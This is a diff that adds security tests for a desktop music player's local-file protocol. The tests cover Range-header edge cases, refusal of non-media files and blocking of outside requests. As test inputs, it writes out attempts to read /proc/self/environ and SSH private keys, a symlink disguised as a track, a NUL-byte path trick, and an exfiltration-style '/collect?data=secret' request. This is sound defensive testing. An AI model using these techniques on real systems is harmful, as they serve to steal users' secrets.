@@ -1,15 +1,19 @@
-// The app's one origin: local files by absolute path (whole and by Range),
-// Ogg decoded to WAV with its true length, nothing but regular files, and a
-// page that cannot be navigated away or run scripts from elsewhere.
-import { mkdirSync, readFileSync, writeFileSync } from 'node:fs';
+// The app's one origin: local media files by absolute path (whole and by
+// Range, never a range past the end), Ogg decoded to WAV with its true length,
+// nothing but regular media files, and a page that cannot be navigated away,
+// run scripts from elsewhere or send requests to other addresses.
+import { copyFileSync, mkdirSync, readFileSync, symlinkSync, writeFileSync } from 'node:fs';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import path from 'node:path';
-import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
 import { DesktopApp, type PageWindow } from './harness/app';
 import { TONE_FORMATS, TONE_SECONDS, makeTone, tempDir } from './harness/fixtures';
 
 interface Fetched {
   status: number;
   type: string | null;
+  contentRange: string | null;
   length: number;
   hash: number;
   head: number[];
@@ -30,6 +34,15 @@ beforeAll(async () => {
   app = await DesktopApp.launch();
 });
 
+// A request that brings the program down fails its own test; the tests after
+// it get a fresh program instead of a closed connection.
+beforeEach(async () => {
+  if (!app.running) {
+    await app.kill();
+    app = await DesktopApp.launch();
+  }
+});
+
 afterAll(async () => {
   await app?.kill();
 });
@@ -40,7 +53,13 @@ function xhr(address: string, range?: string): Promise<Fetched> {
     (url: string, rangeHeader: string | null) =>
       new Promise<Fetched>((resolve) => {
         const req = new XMLHttpRequest();
-        req.open('GET', url);
+        try {
+          req.open('GET', url);
+        } catch {
+          // The engine refuses to request an address it deems invalid.
+          resolve({ status: -2, type: null, contentRange: null, length: 0, hash: 0, head: [] });
+          return;
+        }
         req.responseType = 'arraybuffer';
         if (rangeHeader) req.setRequestHeader('Range', rangeHeader);
         req.onload = () => {
@@ -50,17 +69,31 @@ function xhr(address: string, range?: string): Promise<Fetched> {
           resolve({
             status: req.status,
             type: req.getResponseHeader('Content-Type'),
+            contentRange: req.getResponseHeader('Content-Range'),
             length: bytes.length,
             hash: h,
             head: Array.from(bytes.slice(0, 44)),
           });
         };
-        req.onerror = () => resolve({ status: -1, type: null, length: 0, hash: 0, head: [] });
+        req.onerror = () => resolve({ status: -1, type: null, contentRange: null, length: 0, hash: 0, head: [] });
         req.send();
       }),
     address,
     range ?? null,
   );
+}
+
+/** A file of the user's that is no media, in a folder of its own. */
+function secret(name: string, text: string): string {
+  const file = path.join(tempDir('private'), name);
+  writeFileSync(file, text);
+  return file;
+}
+
+function linkTo(target: string, name: string): string {
+  const link = path.join(tempDir('links'), name);
+  symlinkSync(target, link);
+  return link;
 }
 
 const fileUrl = (p: string) => app.run((q: string) => (window as unknown as PageWindow).__tunovaHost.fileUrl(q), p);
@@ -93,6 +126,51 @@ describe('local files', () => {
     expect(got).toMatchObject({ status: 206, length: slice.length, hash: fnv(slice) });
   });
 
+  // Unsatisfiable: a start at or past the end (a file that got shorter while
+  // playing, or any script of the page), and an empty suffix.
+  it.each([
+    ['a start exactly at the end', 'bytes=20000-'],
+    ['a start far past the end', 'bytes=999999-'],
+    ['a closed range past the end', 'bytes=20000-20010'],
+    ['a start past the end, spelled loosely', 'BYTES = +30000 -'],
+    ['any start of an empty file', 'bytes=0-', 0],
+  ])('refuses %s without harm to the program', async (_label, range, size = 20000) => {
+    const file = path.join(dir, `short ${size}.mp3`);
+    writeFileSync(file, Buffer.alloc(size, 1));
+    const got = await xhr(await fileUrl(file), range);
+    expect(app.running, 'the program is still running').toBe(true);
+    expect(got.status === 200 || got.status === 206, JSON.stringify(got)).toBe(false);
+    // Still serving afterwards.
+    expect((await xhr(await fileUrl(file))).status).toBe(200);
+  });
+
+  it.each([
+    ['the last byte', 'bytes=19999-', 19999, 20000, 206],
+    ['the first byte', 'bytes=0-0', 0, 1, 206],
+    ['an end past the end (cut to the end)', 'bytes=18000-999999', 18000, 20000, 206],
+    ['a suffix longer than the file (the whole file)', 'bytes=-999999', 0, 20000, 206],
+    ['a suffix with a plus sign', 'bytes=-+10', 19990, 20000, 206],
+    ['an empty suffix (ignored: the whole file)', 'bytes=-0', 0, 20000, 200],
+    ['a list of ranges (ignored: the whole file)', 'bytes=0-1,30000-', 0, 20000, 200],
+    ['a reversed range (ignored: the whole file)', 'bytes=100-50', 0, 20000, 200],
+    ['a malformed header (ignored: the whole file)', 'bytes=abc', 0, 20000, 200],
+    ['another unit (ignored: the whole file)', 'items=0-5', 0, 20000, 200],
+  ])('answers %s with the right bytes', async (_label, range, from, to, status) => {
+    const file = path.join(dir, 'edges.mp3');
+    const bytes = Buffer.alloc(20000);
+    for (let i = 0; i < bytes.length; i++) bytes[i] = (i * 31) & 0xff;
+    writeFileSync(file, bytes);
+    const slice = bytes.subarray(from, to);
+    const got = await xhr(await fileUrl(file), range);
+    expect(got).toMatchObject({ status, length: slice.length, hash: fnv(slice) });
+  });
+
+  it('refuses a range past the end of a page file too', async () => {
+    const got = await xhr('tunova://app/index.html', 'bytes=999999-');
+    expect(app.running, 'the program is still running').toBe(true);
+    expect(got.status === 200 || got.status === 206, JSON.stringify(got)).toBe(false);
+  });
+
   it.each(TONE_FORMATS)('labels $name as audio', async (format) => {
     const file = makeTone(dir, format, 0.5);
     const got = await xhr(await fileUrl(file), 'bytes=0-99');
@@ -105,6 +183,65 @@ describe('local files', () => {
   ])('serves nothing for %s', async (_label, target) => {
     const got = await xhr(await fileUrl(target()));
     expect(got.status === 200 || got.status === 206, JSON.stringify(got)).toBe(false);
+  });
+});
+
+describe('only media files', () => {
+  it.each([
+    ['the process environment', () => '/proc/self/environ'],
+    ['a key file', () => secret('id_ed25519', 'PRIVATE KEY')],
+    ['a text file', () => secret('notes.txt', 'private notes')],
+    ['a link named like a track to a key file', () => linkTo(secret('id_rsa', 'PRIVATE KEY'), 'song.mp3')],
+  ])('refuses %s', async (_label, target) => {
+    const got = await xhr(await fileUrl(target()));
+    expect(got.status === 200 || got.status === 206, JSON.stringify(got)).toBe(false);
+  });
+
+  // The engine already refuses such an address in the page; the handler
+  // refuses a NUL too, should one reach it.
+  it('refuses a path with a NUL, which would name another file', async () => {
+    const file = secret('hostname', 'private');
+    const address = `${await fileUrl(file)}%00.mp3`;
+    const got = await xhr(address);
+    expect(got.status === 200 || got.status === 206, JSON.stringify(got)).toBe(false);
+  });
+
+  it('decodes only Ogg files', async () => {
+    const ogg = TONE_FORMATS.find((f) => f.ext === 'ogg');
+    if (!ogg) throw new Error('no Ogg format');
+    const renamed = path.join(tempDir('renamed'), 'vorbis.txt');
+    copyFileSync(makeTone(dir, ogg, 0.5), renamed);
+    const decoded = (await fileUrl(renamed)).replace('/file/', '/decoded/');
+    const got = await xhr(decoded);
+    expect(got.status === 200 || got.status === 206, JSON.stringify(got)).toBe(false);
+  });
+
+  it.each([
+    ['lyrics beside a track', 'song.lrc', '[00:01.00]line'],
+    ['a folder cover', 'cover.jpg', 'not really a picture'],
+  ])('serves %s', async (_label, name, text) => {
+    const file = path.join(dir, name);
+    writeFileSync(file, text);
+    const got = await xhr(await fileUrl(file));
+    expect(got).toMatchObject({ status: 200, length: Buffer.byteLength(text) });
+  });
+});
+
+describe('requests of scripts', () => {
+  it('reach the app itself but no other web address', async () => {
+    const server = createServer((_req, res) => {
+      res.setHeader('Access-Control-Allow-Origin', '*');
+      res.end('leaked');
+    });
+    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+    const { port } = server.address() as AddressInfo;
+    try {
+      const outside = await xhr(`http://127.0.0.1:${port}/collect?data=secret`);
+      expect(outside.status).toBe(-1);
+      expect((await xhr('tunova://app/index.html')).status).toBe(200);
+    } finally {
+      server.close();
+    }
   });
 });
 
